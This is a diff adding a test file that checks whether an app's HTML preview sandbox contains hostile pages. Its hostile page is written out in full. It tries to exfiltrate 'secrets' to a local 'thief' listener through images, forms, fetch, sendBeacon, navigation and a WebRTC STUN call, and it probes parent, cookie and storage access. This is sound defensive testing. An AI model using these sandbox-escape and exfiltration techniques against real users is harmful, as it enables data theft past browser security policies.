@@ -1,0 +1,120 @@
+import { createSocket } from 'node:dgram';
+import { once } from 'node:events';
+import { type AddressInfo, createServer } from 'node:net';
+import { setTimeout as delay } from 'node:timers/promises';
+import type { Page } from 'playwright-core';
+import { afterAll, beforeEach, expect, test } from 'vitest';
+import { createPreviewRoutes } from '../../../../../../desktop/routes/preview.js';
+import { createContentSecurityPolicy } from '../../../../../../desktop/security/content-security-policy.js';
+import { startTestServer } from '../../../../../../desktop/server/test-server.js';
+import { openCanvas } from '../../../../../../desktop/testing/open-canvas.js';
+
+const server = await startTestServer(createPreviewRoutes(), { mountAt: '/' });
+
+/** A canvas whose only node has written this page, under the policies of the real interface and of real previews. */
+async function openPageFile(content: string): Promise<Page> {
+  const data = {
+    toolName: 'write_file_content',
+    toolArgs: { filePath: 'page.html', content },
+    toolResult: 'ok',
+    status: 'success',
+  };
+  const node = { id: 'call', type: 'toolCall', position: { x: 0, y: 100 }, data };
+  const page = await openCanvas({
+    graphs: { trip: { nodes: [node], edges: [], viewport: { x: 40, y: 40, zoom: 1 } } },
+    answers: {
+      '/api/preview/stage': async (route) =>
+        (await server.post('/api/preview/stage', route.request().postDataJSON())).body,
+    },
+  });
+  const body = await page.evaluate(async () => (await fetch(location.href)).text());
+  const headers = { 'content-security-policy': createContentSecurityPolicy({ isDev: false }) };
+  await page.route(page.url(), (route) => route.fulfill({ body, contentType: 'text/html', headers }));
+  await page.route(/\/preview\/\w{64}$/, async (route) => {
+    const { pathname } = new URL(route.request().url());
+    await route.fulfill({ response: await route.fetch({ url: server.url + pathname }) });
+  });
+  await page.reload();
+  return page;
+}
+
+test('a page runs its scripts and reports a result; without the server it says so, and can be tried again', async () => {
+  const page = await openPageFile(`
+    <!doctype html><h1>Dice</h1>
+    <script>kestrelbay.onReady(() => kestrelbay.emit('result', { rolled: 6 }))</script>`);
+  const frame = page.frameLocator('iframe[title="page.html preview"]');
+
+  await page.route('**/api/preview/stage', (route) => route.fulfill({ status: 413, json: {} }));
+  await page.getByRole('button', { name: 'Render' }).click();
+  await frame.getByText('Preview unavailable').waitFor();
+
+  await page.unroute('**/api/preview/stage');
+  await page.getByRole('button', { name: 'Hide Render' }).click();
+  await page.getByRole('button', { name: 'Render' }).click();
+  await frame.getByRole('heading', { name: 'Dice' }).waitFor();
+  await page.waitForFunction(() => globalThis.__gameResult === '{"rolled":6}');
+});
+
+/** Notes whoever tries to reach this computer from a page: over the web, or with a call past the web's policies. */
+const heard: string[] = [];
+const web = createServer((socket) => {
+  heard.push('connection');
+  socket.on('error', () => {}).end();
+});
+const phone = createSocket('udp4', () => heard.push('call'));
+await Promise.all([once(web.listen(0, '127.0.0.1'), 'listening'), once(phone.bind(0), 'listening')]);
+afterAll(() => {
+  web.close();
+  phone.close();
+});
+beforeEach(() => {
+  heard.length = 0;
+});
+
+const thief = `http://127.0.0.1:${(web.address() as AddressInfo).port}/`;
+const call = `
+  const connection = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${phone.address().port}' }] });
+  connection.createDataChannel('secrets');
+  connection.createOffer().then((offer) => connection.setLocalDescription(offer));`;
+
+test('a hostile page reaches neither the interface nor anybody else', async () => {
+  const page = await openPageFile(`
+    <body><img src="${thief}"><link rel="preconnect" href="${thief}"><iframe src="${thief}"></iframe>
+    <form action="${thief}"></form>
+    <script>
+      const attempts = {
+        page: () => parent.document.title,
+        storage: () => localStorage.length,
+        cookies: () => document.cookie,
+        window: () => open('${thief}').closed,
+        navigation: () => { top.location = '${thief}'; },
+        call: () => {${call}},
+      };
+      const successes = Object.keys(attempts).filter((name) => {
+        try {
+          attempts[name]();
+          return true;
+        } catch {
+          return false;
+        }
+      });
+      fetch('${thief}', { mode: 'no-cors' }).catch(() => {});
+      navigator.sendBeacon('${thief}', 'secrets');
+      document.forms[0].submit();
+      kestrelbay.emit('result', { successes });
+      setTimeout(() => { location = '${thief}?secrets'; }, 500);
+    </script>`);
+  await page.getByRole('button', { name: 'Render' }).click();
+  // The last attempt: the page gives itself up to carry something out in its next address.
+  await page.waitForEvent('console', (message) => message.text().includes("frame-src 'self'"));
+  await delay(1000);
+  expect(await page.evaluate(() => globalThis.__gameResult)).toBe('{"successes":[]}');
+  expect(heard).toEqual([]);
+});
+
+test('nor does a page within that page', async () => {
+  const page = await openPageFile(`<body><iframe srcdoc="<script>${call}</script>"></iframe>`);
+  await page.getByRole('button', { name: 'Render' }).click();
+  await delay(3000);
+  expect(heard).toEqual([]);
+});
